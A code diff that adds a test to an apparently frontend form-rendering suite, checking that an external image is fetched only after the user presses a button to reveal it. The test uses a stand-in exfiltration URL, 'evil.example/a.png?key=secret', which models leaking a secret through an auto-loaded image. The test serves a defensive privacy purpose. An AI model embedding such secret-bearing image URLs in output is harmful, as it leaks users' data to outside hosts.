@@ -93,3 +93,18 @@ it('says what is wrong with a form only once it has been sent', async () => {
   await page.press('提交答案');
   expect(respond.mock.calls.map(([, , rows]) => rows)).toEqual([[[' Ann ']]]);
 });
+
+it('asks nobody for a picture before the user wants to see it', async () => {
+  const data = 'data:image/png;base64,iVBORw==';
+  const secret = 'https://evil.example/a.png?key=secret';
+  const blocks = [
+    { kind: 'image', src: secret, alt: 'Look' },
+    { kind: 'image', src: data, alt: '' },
+    { kind: 'field', name: 'name' },
+  ] as const;
+  await ask([], [form('q', undefined, { document: { version: 1, sections: [{ title: [], fieldset: false, blocks }] } })]);
+  const pictures = () => Array.from(document.querySelectorAll('img'), ({ src }) => src);
+  expect(pictures()).toEqual([data]);
+  await page.press('显示 evil.example 的图片');
+  expect(pictures()).toEqual([secret, data]);
+});
